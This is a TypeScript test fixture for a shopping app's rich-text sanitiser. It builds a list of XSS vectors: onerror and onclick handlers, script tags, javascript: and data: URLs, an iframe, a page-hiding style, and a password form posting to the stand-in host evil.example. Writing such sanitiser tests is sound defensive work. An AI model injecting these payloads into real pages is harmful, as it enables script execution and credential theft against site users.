/** Global that the sample's scripts bump; an e2e test reads it to prove nothing ran. */
export const HOSTILE_FLAG = '__mallXss'

const bump = `window.${HOSTILE_FLAG}=(window.${HOSTILE_FLAG}||0)+1`

/** Visible text that survives sanitising, so a test can tell the content still arrived. */
export const HOSTILE_SAFE_TEXT = '商品详情正文'

/** One of each thing the app's rich-text sanitiser must strip. */
export function hostileHtml(): string {
  return [
    `<p>${HOSTILE_SAFE_TEXT}</p>`,
    `<img src="x" onerror="${bump}">`,
    `<script>${bump}</script>`,
    `<a href="javascript:${bump}">点击领取</a>`,
    `<iframe src="javascript:parent.${HOSTILE_FLAG}=1"></iframe>`,
    '<style>body{display:none}</style>',
    '<form action="https://evil.example/steal"><input name="password"></form>',
    '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">data</a>',
    `<div onclick="${bump}">点我</div>`,
  ].join('')
}
